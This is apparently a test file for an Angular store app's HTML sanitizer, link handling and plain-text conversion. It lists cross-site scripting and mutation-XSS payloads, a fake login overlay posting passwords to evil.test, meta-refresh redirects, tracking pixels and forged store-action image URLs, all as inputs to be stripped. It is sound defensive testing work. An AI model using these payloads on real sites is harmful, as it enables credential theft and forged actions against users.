/*
 * Checks what becomes of store markup on its way to the screen: its purification and the pipe
 * around it, taps on its links, the renaming of event handlers and the reduction to plain text.
 * The tables give a title, an input and the expected result, most of them compared as exact
 * strings, so even a changed attribute order fails. Some purifier rows add a store address of
 * their own; the others fall back to STORE. Where only the parsed result matters, the output
 * passes through a DOM element first. The pipe and the link directive need TestBed, while the
 * plain functions are called directly.
 */
import { Component } from '@angular/core';
import { TestBed } from '@angular/core/testing';
import { DomSanitizer, SafeHtml } from '@angular/platform-browser';

import { buildSettings } from '../environments/settings';
import { SystemBrowser } from '../platform/browser';
import { SETTINGS } from '../providers/service/store/config';
import { withoutHandlers } from './handler-attributes';
import { plainText } from './plain-text';
import { sanitizeStoreHtml, StoreHtmlPipe } from './store-html.pipe';
import { StoreLinks } from './store-links';

/**
 * The .test domain is reserved for testing, so these addresses belong to no real site.
 */
const STORE = 'https://shop.test';
/**
 * Expected on the links that keep their address: noopener denies the opened page a handle on the
 * app's window, noreferrer withholds where the visitor came from. The order counts, since outputs
 * are compared as text.
 */
const OUT = 'target="_blank" rel="noopener noreferrer"';

describe('storeHtml', () => {
  // Script, style and iframe elements go together with their contents, whereas a javascript: link
  // loses just its href and keeps its text. In the folder row the store address ends with a slash,
  // which must not end up doubled in the picture's address.
  it.each([
    ['script element', '<p>Bon état</p><script>steal()</script>', '<p>Bon état</p>'],
    ['event handler attribute', '<img src="wp-content/uploads/a.jpg" onerror="steal()">', `<img src="${STORE}/wp-content/uploads/a.jpg">`],
    ['javascript: link', '<a href="javascript:steal()">ici</a>', '<a>ici</a>'],
    ['style element', '<style>body{display:none}</style><b>Oui</b>', '<b>Oui</b>'],
    ['iframe', '<iframe src="https://x.test"></iframe>Texte', 'Texte'],
    ['formatting kept', '<p><strong>Moteur</strong> <em>1.9 TDI</em><br><a href="https://x.test/p">fiche</a></p>',
      `<p><strong>Moteur</strong> <em>1.9 TDI</em><br><a href="https://x.test/p" ${OUT}>fiche</a></p>`],
    ['lists and tables kept', '<ul><li>Un</li></ul><table><tbody><tr><td colspan="2">A</td></tr></tbody></table>',
      '<ul><li>Un</li></ul><table><tbody><tr><td colspan="2">A</td></tr></tbody></table>'],
    ['a store picture', '<img src="https://shop.test/wp-content/uploads/demo/phare.jpg" alt="Phare">', `<img src="${STORE}/wp-content/uploads/demo/phare.jpg" alt="Phare">`],
    ['a relative store picture', '<img src="/wp-content/uploads/2024/05/a.png">', `<img src="${STORE}/wp-content/uploads/2024/05/a.png">`],
    ['a picture of a store installed in a folder', '<img src="/boutique/wp-content/uploads/a.jpg">', '<img src="https://shop.test/boutique/wp-content/uploads/a.jpg">', 'https://shop.test/boutique/'],
    ['null', null, ''],
  ])('%s', (_, html, clean, store = STORE) => {
    expect(sanitizeStoreHtml(html, store)).toBe(clean);
  });

  // The pictures that keep their src lie under the store's own wp-content/uploads and carry no
  // query. The address is judged once resolved: /wp-content/../wp-admin/ becomes /wp-admin/, and
  // URL parsing reads %2e%2e as two dots, so both leave the folder and a bare img remains. For a
  // store installed in /boutique, the uploads folder at the root of the same host is outside too.
  it.each([
    [
      'a fixed-position login form drawn over the screen',
      '<div style="position:fixed;inset:0;z-index:99999;background:#fff"><form action="https://evil.test/steal" method="post">' +
        '<p>Session expirée</p><input name="password" type="password"><button>Valider</button></form></div><p>Bon état</p>',
      '<div></div><p>Bon état</p>',
    ],
    ['form controls outside a form', 'Nom <input name="u"><select><option>1</option></select><textarea>t</textarea><button>Go</button>', 'Nom '],
    ['a style attribute', '<p style="position:fixed;top:0;left:0;width:100vw;height:100vh">Texte</p>', '<p>Texte</p>'],
    ['the app\'s own classes and ids', '<div class="ion-page overlay" id="main" name="x">Texte</div>', '<div>Texte</div>'],
    ['a stylesheet link, meta refresh and base', '<link rel="stylesheet" href="https://evil.test/a.css"><meta http-equiv="refresh" content="0;url=https://evil.test"><base href="https://evil.test/">Texte', 'Texte'],
    ['a data: link', '<a href="data:text/html,&lt;script&gt;alert(1)&lt;/script&gt;">ici</a>', '<a>ici</a>'],
    ['an entity-hidden javascript: link', '<a href="jav&#x09;ascript&colon;alert(1)">ici</a>', '<a>ici</a>'],
    ['a vbscript: link', '<a href="vbscript:msgbox(1)">ici</a>', '<a>ici</a>'],
    ['a link that would take the app\'s window', '<a href="https://x.test/" target="_top" rel="opener">ici</a>', `<a href="https://x.test/" ${OUT}>ici</a>`],
    ['a relative link made absolute on the store', '<a href="/pieces/phare">fiche</a>', `<a href="${STORE}/pieces/phare" ${OUT}>fiche</a>`],
    ['a mail link', '<a href="mailto:contact@shop.test">écrire</a>', `<a href="mailto:contact@shop.test" ${OUT}>écrire</a>`],
    ['a picture from elsewhere', '<img src="https://tracker.test/p.gif" alt="x">', '<img alt="x">'],
    ['a protocol-relative picture', '<img src="//tracker.test/p.gif">', '<img>'],
    ['a data: picture', '<img src="data:image/svg+xml;base64,PHN2Zz48L3N2Zz4=">', '<img>'],
    ['a picture set from elsewhere', '<img src="/wp-content/uploads/a.jpg" srcset="https://tracker.test/p.gif 2x" style="position:fixed">', `<img src="${STORE}/wp-content/uploads/a.jpg">`],
    ['a picture that is a store action', '<img src="/wp-admin/admin-ajax.php?action=kivoro-logout">', '<img>'],
    ['a store action under the uploads folder\'s name', '<img src="/wp-content/../wp-admin/admin-ajax.php?action=kivoro-add_to_cart&amp;product_id=1">', '<img>'],
    ['an encoded way out of the uploads folder', '<img src="/wp-content/%2e%2e/wp-json/wc/v1/products">', '<img>'],
    ['a store picture with a query', '<img src="/wp-content/uploads/a.jpg?action=kivoro-logout">', '<img>'],
    ['a REST address', '<img src="/wc-api/v3/orders/1">', '<img>'],
    ['a store page', '<img src="/my-account/customer-logout/">', '<img>'],
    ['a picture of a store installed in a folder, outside it', '<img src="https://shop.test/wp-content/uploads/a.jpg">', '<img>', 'https://shop.test/boutique'],
    ['an SVG link', '<svg><a href="javascript:alert(1)"><text x="0" y="10">x</text></a></svg>Texte', 'Texte'],
    ['an SVG animation', '<svg><animate attributeName="href" values="javascript:alert(1)"/><set attributeName="onload" to="alert(1)"/></svg>', ''],
    ['a MathML link', '<math><mi xlink:href="javascript:alert(1)">x</mi></math>Texte', 'Texte'],
    ['details that toggle a script', '<details open ontoggle="alert(1)"><summary>Plus</summary>Texte</details>', 'PlusTexte'],
  ])('removes %s', (_, html, clean, store = STORE) => {
    // Removal differs by element: a form goes with everything in it, leaving an empty div, while
    // details and summary are merely unwrapped, so their texts join up as PlusTexte.
    expect(sanitizeStoreHtml(html, store)).toBe(clean);
  });

  // Markup whose meaning can shift between two parses: what is plain text inside a style or
  // noscript element the first time may turn into elements once it is written out and read again.
  // Looking at the returned string alone would not show that.
  it.each([
    ['a MathML and style mutation', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)></style></mglyph></table></mtext></math>'],
    ['a noscript mutation', '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>'],
    ['an SVG foreign object', '<svg><foreignObject><img src=x onerror=alert(1)><div style="position:fixed"></div></foreignObject></svg>'],
  ])('leaves nothing live of %s, also once parsed again', (_, html) => {
    const clean = sanitizeStoreHtml(html, STORE);
    // Parses the result, writes it out and parses it again, then searches the second tree, where a
    // shifted element would have surfaced.
    const parsed = document.createElement('div');
    parsed.innerHTML = clean;
    const host = document.createElement('div');
    host.innerHTML = parsed.innerHTML;
    expect(host.querySelector('[onerror], [style], svg, math, style, noscript')).toBeNull();
    for (const img of host.querySelectorAll('img')) expect(img.getAttribute('src') ?? STORE).toMatch(/^https:\/\/shop\.test\//);
  });

  // Lets the browser parse and rewrite the markup, which evens out spellings that show the same,
  // such as a self-closed br, and closes open tags. The two tables below compare after this step,
  // so the returned string may be written differently as long as it shows the same.
  const shownAs = (html: string) => {
    const host = document.createElement('div');
    host.innerHTML = html;
    return host.innerHTML;
  };

  // In the unclosed row the second p closes the first, the stray closing em matches nothing and is
  // dropped, and strong is closed at the end. Entities that spell out a script tag must stay text
  // and not become an element.
  it.each([
    ['paragraphs with entities', '<p>Pi&egrave;ce test&eacute;e.</p><p>Livraison &amp; retrait</p>', '<p>Pièce testée.</p><p>Livraison &amp; retrait</p>'],
    ['self-closed and unclosed tags', '<p>Un<br/>deux<br>trois<p><strong>quatre</em>', '<p>Un<br>deux<br>trois</p><p><strong>quatre</strong></p>'],
    ['markup written as text', '<p>&lt;script&gt;steal()&lt;/script&gt;</p>', '<p>&lt;script&gt;steal()&lt;/script&gt;</p>'],
    ['a list', '<ul><li>Un</li><li>Deux</ul>', '<ul><li>Un</li><li>Deux</li></ul>'],
  ])('shows bare markup (%s) as the purifier would', (_, html, shown) => {
    expect(shownAs(sanitizeStoreHtml(html, STORE))).toBe(shown);
  });

  // Near misses of bare markup. A slash after the tag name separates an attribute just as a blank
  // does, and so does a line end. In the last row the parser reads everything up to the first ">"
  // as one tag with an odd name; that tag goes, and the rest stays as text.
  it.each([
    ['a handler after a slash', '<p>a<br/onmouseover="steal()">b</p>', '<p>a<br>b</p>'],
    ['a handler on a new line', '<b\nonclick="steal()">a</b>', '<b>a</b>'],
    ['a comment around a picture', '<p>a<!-- --><img src=x onerror="steal()"></p>', '<p>a<img></p>'],
    ['a style attribute on a bare tag name', '<p style="position:fixed">a</p>', '<p>a</p>'],
    ['a tag split by another', '<scr<b>ipt>steal()</b>', 'ipt&gt;steal()'],
  ])('purifies markup that only looks bare: %s', (_, html, shown) => {
    expect(shownAs(sanitizeStoreHtml(html, STORE))).toBe(shown);
  });

  it('purifies a text again for another store, its pictures resolved against that one', () => {
    const html = '<p><img src="/wp-content/uploads/a.jpg"></p>';
    expect(sanitizeStoreHtml(html, STORE)).toBe(`<p><img src="${STORE}/wp-content/uploads/a.jpg"></p>`);
    expect(sanitizeStoreHtml(html, 'https://other.test')).toBe('<p><img src="https://other.test/wp-content/uploads/a.jpg"></p>');
    // The first call repeated after another store came between: a result remembered by its text
    // alone would carry the wrong host in one of these calls.
    expect(sanitizeStoreHtml(html, STORE)).toBe(`<p><img src="${STORE}/wp-content/uploads/a.jpg"></p>`);
  });

  it('trusts only the purified markup', () => {
    // The build settings with just the address replaced, so that relative pictures resolve against
    // STORE.
    TestBed.configureTestingModule({ providers: [{ provide: SETTINGS, useValue: { ...buildSettings, url: STORE } }] });
    const sanitizer = TestBed.inject(DomSanitizer);
    // The spy has no implementation of its own, so the real method still runs and gives the value
    // that is unwrapped below.
    const trusted = vi.spyOn(sanitizer, 'bypassSecurityTrustHtml');
    // A class built with new can call inject only inside an injection context, hence the wrapper.
    const pipe = TestBed.runInInjectionContext(() => new StoreHtmlPipe());

    const safe: SafeHtml = pipe.transform('<p onclick="x()">Pièce</p><script>x()</script><img src="/wp-content/uploads/a.jpg">');

    // Once, and with the purified text: the raw markup must not reach this call, since Angular
    // does no cleaning of what passes through it.
    expect(trusted).toHaveBeenCalledExactlyOnceWith(`<p>Pièce</p><img src="${STORE}/wp-content/uploads/a.jpg">`);
    const host = document.createElement('div');
    // Angular unwraps a value marked this way without altering it, so the element receives exactly
    // what the pipe made.
    host.innerHTML = sanitizer.sanitize(1 /* SecurityContext.HTML */, safe) ?? '';
    expect(host.innerHTML).toBe(`<p>Pièce</p><img src="${STORE}/wp-content/uploads/a.jpg">`);
  });
});

describe('storeLinks', () => {
  // Store text inside a tappable row. The outer listener plays the part of the row's own action,
  // so rowTapped tells whether a click climbed past the directive.
  @Component({
    imports: [StoreLinks, StoreHtmlPipe],
    template: `<div (click)="rowTapped = true"><div storeLinks [innerHTML]="text | storeHtml"></div></div>`,
  })
  class Host {
    text = '<p><a href="https://x.test/fiche">fiche</a> <a href="tel:0549123456">appeler</a> <b>gras</b></p>';
    rowTapped = false;
  }

  // After the selector come the addresses handed to the browser, whether the click's default
  // action was prevented and whether the row heard it. A web link is taken over entirely; a phone
  // link and plain text go through untouched, so the row reacts as well.
  it.each([
    ['a web link opens outside the app only', 'a[href^="https"]', ['https://x.test/fiche'], true, false],
    ['a phone link is left to the platform', 'a[href^="tel"]', [], false, true],
    ['a tap on plain text opens nothing', 'b', [], false, true],
  ])('%s', (_, selector, opened, prevented, rowTapped) => {
    // Records the addresses and opens nothing; the resolved promise suits a caller that waits for
    // it.
    const browser = { open: vi.fn(() => Promise.resolve()) };
    TestBed.configureTestingModule({
      providers: [{ provide: SETTINGS, useValue: { ...buildSettings, url: STORE } }, { provide: SystemBrowser, useValue: browser }],
    });
    const fixture = TestBed.createComponent(Host);
    fixture.detectChanges();
    const target = (fixture.nativeElement as HTMLElement).querySelector(selector)!;
    // Without bubbles the click would stay on the link or the bold text and not reach the elements
    // around it; without cancelable, preventDefault would leave defaultPrevented false.
    const click = new MouseEvent('click', { bubbles: true, cancelable: true });
    target.dispatchEvent(click);
    expect(browser.open.mock.calls.map((call: unknown[]) => call[0])).toEqual(opened);
    expect(click.defaultPrevented).toBe(prevented);
    expect(fixture.componentInstance.rowTapped).toBe(rowTapped);
  });
});

describe('withoutHandlers', () => {
  // Handlers are renamed with their values left in place, since dropping them is the purifier's
  // work. The title "a>b" shows that a quoted ">" does not end the tag, and the last row that
  // "on=" outside a tag is left as written.
  it.each([
    ['a handler', '<p onclick="x()">a</p>', '<p data-blocked-onclick="x()">a</p>'],
    ['after a quoted ">"', '<img title="a>b" onerror=\'x()\' src=a.jpg>', '<img title="a>b" data-blocked-onerror=\'x()\' src=a.jpg>'],
    ['after a slash', '<svg/onload=x()>', '<svg/data-blocked-onload=x()>'],
    ['text that only reads like one', '<p>Montage on=facile, poids onze kilos</p>', '<p>Montage on=facile, poids onze kilos</p>'],
  ])('renames %s', (_, html, renamed) => {
    expect(withoutHandlers(html)).toBe(renamed);
  });
});

describe('plainText', () => {
  // Texts without "<", "&" or NUL skip the parser, the others go through it, and both ways must
  // give the same kind of text. The no-break space counts as a blank, whether typed or written as
  // an entity, so it ends up as an ordinary space. The NUL rows take the parsing way, which drops
  // the character without leaving a gap.
  it.each([
    ['markup removed', '<p>Boîte de <strong>vitesses</strong></p>', 'Boîte de vitesses'],
    ['entities decoded', 'Prix&nbsp;:&#32;10&euro; &amp; port &lt;offert&gt;', 'Prix : 10€ & port <offert>'],
    ['script and style contents removed', '<style>p{}</style>Texte<script>alert(1)</script> propre', 'Texte propre'],
    ['blocks separate words', '<p>Un</p><p>Deux</p><ul><li>Trois</li><li>Quatre</li></ul>Cinq<br>Six', 'Un Deux Trois Quatre Cinq Six'],
    ['whitespace collapsed and trimmed', '\n  Pare-\t choc  \n avant  ', 'Pare- choc avant'],
    ['markup-free text with line ends and a no-break space', 'Phare\r\navant\u00a0droit ', 'Phare avant droit'],
    ['a NUL character dropped as the parser drops it', 'Pare\u0000-choc', 'Pare-choc'],
    ['a NUL beside markup', '<b>Pare\u0000</b>-choc', 'Pare-choc'],
    ['empty', '', ''],
    ['null', null, ''],
  ])('%s', (_, html, text) => {
    expect(plainText(html)).toBe(text);
  });

  it('never runs or loads what the markup holds', () => {
    const loads = vi.spyOn(window, 'fetch');
    // Set beforehand, so that false at the end means the handler did not run; undefined would not
    // pass toBe(false).
    (window as unknown as { pwned?: boolean }).pwned = false;
    expect(plainText('<img src="x.jpg" onerror="window.pwned = true">Photo')).toBe('Photo');
    expect((window as unknown as { pwned?: boolean }).pwned).toBe(false);
    expect(loads).not.toHaveBeenCalled();
  });
});
